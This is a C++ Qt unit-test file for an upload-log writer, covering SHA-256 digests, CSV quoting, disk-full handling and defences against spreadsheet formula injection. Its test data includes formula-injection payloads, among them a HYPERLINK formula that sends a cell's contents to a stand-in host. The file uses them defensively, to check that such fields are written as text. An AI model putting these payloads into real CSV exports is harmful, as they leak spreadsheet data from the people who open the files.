#include "csvreader.h"
#include "sha256.h"
#include "uploadlog.h"

#include <QCryptographicHash>
#include <QProcess>
#include <QScopeGuard>
#include <QTemporaryDir>
#include <QRandomGenerator>
#include <QtTest>

#include <algorithm>

#ifndef Q_OS_WIN
#include <cerrno>
#include <unistd.h>
#endif

class UploadLogTest : public QObject
{
    Q_OBJECT

private slots:
    void sha256KnownDigests_data();
    void sha256KnownDigests();
    void sha256AnyLengthAnyPieces();
    void fieldsAreQuotedWhereNeeded();
    void formulasAreWrittenAsText_data();
    void formulasAreWrittenAsText();
    void diskThatFillsPartWay();
};

void UploadLogTest::sha256KnownDigests_data()
{
    QTest::addColumn<QByteArray>("message");
    QTest::addColumn<QByteArray>("digest");

    // FIPS 180-4's examples, and a million times "a".
    QTest::newRow("empty") << QByteArray() << QByteArray("e3b0c44298fc1c149afbf4c8996fb92427ae41e4649b934ca495991b7852b855");
    QTest::newRow("abc") << QByteArray("abc") << QByteArray("ba7816bf8f01cfea414140de5dae2223b00361a396177a9cb410ff61f20015ad");
    QTest::newRow("two blocks") << QByteArray("abcdbcdecdefdefgefghfghighijhijkijkljklmklmnlmnomnopnopq")
                                << QByteArray("248d6a61d20638b8e5c026930c3e6039a33ce45964ff2167f6ecedd419db06c1");
    QTest::newRow("a million a") << QByteArray(1000000, 'a')
                                 << QByteArray("cdc76e5c9914fb9281a1c7e284d73e67f1809a48a497200e046d39ccc7112cd0");
}

void UploadLogTest::sha256KnownDigests()
{
    QFETCH(QByteArray, message);
    QFETCH(QByteArray, digest);
    Sha256 hash;
    hash.addData(message.constData(), message.size());
    QCOMPARE(hash.result().toHex(), digest);
}

// Every length around the block and padding boundaries, fed whole and in
// pieces of every size from 1 to 130 bytes, against Qt's own digest.
void UploadLogTest::sha256AnyLengthAnyPieces()
{
    QRandomGenerator random(2026);
    QByteArray data(300, Qt::Uninitialized);
    random.fillRange(reinterpret_cast<quint32 *>(data.data()), data.size() / 4);
    for (int length = 0; length <= data.size(); ++length) {
        const QByteArray message = data.left(length);
        const QByteArray expected = QCryptographicHash::hash(message, QCryptographicHash::Sha256);
        for (int piece = 1; piece <= 130; piece += (length < 130 ? 1 : 43)) {
            Sha256 hash;
            for (int at = 0; at < length; at += piece)
                hash.addData(message.constData() + at, qMin(piece, length - at));
            QVERIFY2(hash.result() == expected, qPrintable(QString("%1 bytes in pieces of %2").arg(length).arg(piece)));
        }
    }
}

void UploadLogTest::fieldsAreQuotedWhereNeeded()
{
    UploadRecord record;
    record.time = QDateTime(QDate(2026, 3, 29), QTime(1, 30, 5), Qt::OffsetFromUTC, -5 * 3600 - 30 * 60);
    record.user = "anna";
    record.computer = "PC-7";
    record.line = "Line 4";
    record.project = "Pa,n\"el";
    record.packages = QStringList{"a.hmi", "b,c.hmi"};
    record.binary = "Pa,n\"el\\bin\\panel.bin";
    record.size = 0;
    record.sha256 = "e3b0";
    record.result = "not started: the binary was\nnot found";
    record.seconds = 12.24;
    record.version = "1.4.0";
    QCOMPARE(UploadLog::recordLine(record),
             QStringLiteral("2026-03-29T01:30:05-05:30,anna,PC-7,Line 4,\"Pa,n\"\"el\",\"a.hmi; b,c.hmi\","
                            "\"Pa,n\"\"el\\bin\\panel.bin\",0,e3b0,not started: the binary was not found,,12.2,1.4.0,,"));
}

void UploadLogTest::formulasAreWrittenAsText_data()
{
    QTest::addColumn<QString>("name");  // a project's name, from a package
    QTest::addColumn<QString>("read");  // the field as a CSV reader reads it back

    QTest::newRow("a formula") << "=1+1" << "'=1+1";
    QTest::newRow("a link that sends the sheet away")
        << "=HYPERLINK(\"http://example.invalid/?\"&A1;\"Conveyor\")"
        << "'=HYPERLINK(\"http://example.invalid/?\"&A1;\"Conveyor\")";
    QTest::newRow("a plus") << "+1" << "'+1";
    QTest::newRow("a minus") << "-1" << "'-1";
    QTest::newRow("an at sign") << "@SUM(A1)" << "'@SUM(A1)";
    QTest::newRow("a tab first") << "\t=1" << "'\t=1";
    QTest::newRow("a carriage return first") << "\r=1" << "' =1";
    QTest::newRow("plain") << "Conveyor" << "Conveyor";
    QTest::newRow("a comma") << "Con,veyor" << "Con,veyor";
    QTest::newRow("a quote") << "Con\"veyor" << "Con\"veyor";
    QTest::newRow("a formula sign inside") << "Line=4+1" << "Line=4+1";
    // Spreadsheets in German, French or Polish split at ";" by default,
    // others at a tab: a field that holds one is quoted, so that it stays
    // one cell of text whatever the separator.
    QTest::newRow("a formula behind a semicolon") << "a;=40+2;b" << "a;=40+2;b";
    QTest::newRow("a formula behind a tab") << "a\t=40+2" << "a\t=40+2";
}

// Names come from packages: a field that a spreadsheet would run is
// written as text, every other field as it is, and the older records stay.
void UploadLogTest::formulasAreWrittenAsText()
{
    QFETCH(QString, name);
    QFETCH(QString, read);
    QTemporaryDir folder;
    const QString log = folder.filePath("upload-log.csv");
    const QByteArray older = "\xEF\xBB\xBF" + UploadLog::headerLine().toUtf8()
                             + "\r\n2026-12-01T08:00:00+01:00,anna,PC-7,Line4,=1+1,,,,,uploaded,0,1.2,1.3.0\r\n";
    QFile file(log);
    QVERIFY(file.open(QIODevice::WriteOnly));
    file.write(older);
    file.close();

    UploadRecord record;
    record.time = QDateTime::currentDateTime();
    record.project = name;
    record.packages = QStringList{name + ".hmi"};
    record.result = "uploaded";
    QString error;
    QVERIFY2(UploadLog::append(log, record, &error), qPrintable(error));

    QVERIFY(file.open(QIODevice::ReadOnly));
    const QByteArray bytes = file.readAll();
    QVERIFY(bytes.startsWith(older));
    const QList<QStringList> records = readCsv(bytes, &error);
    QVERIFY2(error.isEmpty(), qPrintable(error));
    QCOMPARE(records.size(), 3);
    QCOMPARE(records.at(1).at(4), QStringLiteral("=1+1"));
    QCOMPARE(records.at(2).at(4), read);
    QCOMPARE(records.at(2).at(5), QString(read + ".hmi"));
    // Split at ";" or a tab outside quotes, as such a spreadsheet does, the
    // record keeps the name in one field, and no field starts a formula.
    const QByteArray line = bytes.mid(older.size()).trimmed();
    for (const char separator : {';', '\t'}) {
        QStringList fields;
        QString field;
        bool quoted = false;
        for (const QChar c : QString::fromUtf8(line)) {
            if (c == '"')
                quoted = !quoted;
            else if (c == separator && !quoted)
                fields.append(field), field.clear();
            else
                field += c;
        }
        fields.append(field);
        for (const QString &part : fields)
            QVERIFY2(part.isEmpty() || !QStringLiteral("=+-@").contains(part.at(0)), qPrintable(part));
        const bool named = std::any_of(fields.cbegin(), fields.cend(), [&](const QString &part) {
            return part.contains(QString(read).remove('"').remove('\''));
        });
        QVERIFY2(named || read.contains('"'), qPrintable(fields.join(" | ")));
    }
}

// A record that fills the disk part-way is not in the log at all, and the
// reason is the system's.
void UploadLogTest::diskThatFillsPartWay()
{
#ifdef Q_OS_WIN
    QSKIP("a disk of a few kilobytes is made with a tmpfs mount, on Linux as root only");
#else
    if (::geteuid() != 0)
        QSKIP("a disk of a few kilobytes is made with a tmpfs mount, as root only");
    QTemporaryDir folder;
    QCOMPARE(QProcess::execute("mount", {"-t", "tmpfs", "-o", "size=8k", "tmpfs", folder.path()}), 0);
    const auto unmount = qScopeGuard([&] { QProcess::execute("umount", {folder.path()}); });

    // A first record of nearly a block, then the disk filled up: the next
    // record gets part of its bytes into that block, and no more.
    UploadRecord record;
    record.time = QDateTime::currentDateTime();
    record.project = QString(3900, 'p');
    record.result = "uploaded";
    const QString log = folder.filePath("upload-log.csv");
    QString error;
    QVERIFY2(UploadLog::append(log, record, &error), qPrintable(error));
    QFile filler(folder.filePath("filler"));
    QVERIFY(filler.open(QIODevice::WriteOnly | QIODevice::Unbuffered));
    while (filler.write(QByteArray(512, 'f')) > 0) {
    }
    filler.close();
    QFile file(log);
    QVERIFY(file.open(QIODevice::ReadOnly));
    const QByteArray before = file.readAll();
    file.close();
    QVERIFY2(before.size() < 4096 && before.size() > 4000, qPrintable(QString::number(before.size())));

    record.project = QStringLiteral("Second");
    QVERIFY2(!UploadLog::append(log, record, &error), "the second record was written");
    QCOMPARE(error, qt_error_string(ENOSPC));
    QVERIFY(file.open(QIODevice::ReadOnly));
    QCOMPARE(file.readAll(), before);
#endif
}

QTEST_GUILESS_MAIN(UploadLogTest)
#include "tst_uploadlog.moc"
